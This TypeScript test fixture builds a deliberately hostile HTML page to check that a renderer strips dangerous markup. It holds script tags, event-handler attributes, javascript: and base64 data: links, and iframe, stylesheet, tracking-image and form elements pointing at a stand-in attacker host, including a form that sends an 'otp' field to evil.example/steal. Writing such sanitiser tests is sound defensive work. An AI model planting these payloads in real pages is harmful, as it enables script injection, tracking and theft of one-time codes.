// A page of server HTML written to break a renderer: scripts, handlers, script links, frames, styles,
// nested tables and a long run of text.
export const hostileMarker = 'SCRIPT-RAN';

export function hostilePage(bulkBytes = 0): string {
  return [
    '<h2>Terms</h2>',
    `<script>document.title = "${hostileMarker}"</script>`,
    `<img src="x" onerror="document.title='${hostileMarker}'">`,
    `<p onclick="document.title='${hostileMarker}'">Read carefully.</p>`,
    '<a href="javascript:alert(1)" id="js-link">Script link</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==" id="data-link">Data link</a>',
    '<a href="https://mandora.example/terms" id="web-link">Full terms</a>',
    '<iframe src="https://evil.example/frame"></iframe>',
    '<link rel="stylesheet" href="https://evil.example/style.css">',
    '<style>body { background: url(https://evil.example/track.png) }</style>',
    '<form action="https://evil.example/steal"><input name="otp"></form>',
    '<table><tr><td><table><tr><td><table><tr><td>Deep cell</td></tr></table></td></tr></table></td></tr></table>',
    bulkBytes > 0 ? `<p>${'Lorem ipsum dolor sit amet. '.repeat(Math.ceil(bulkBytes / 28))}</p>` : '',
    '<p>Last line.</p>',
  ].join('\n');
}
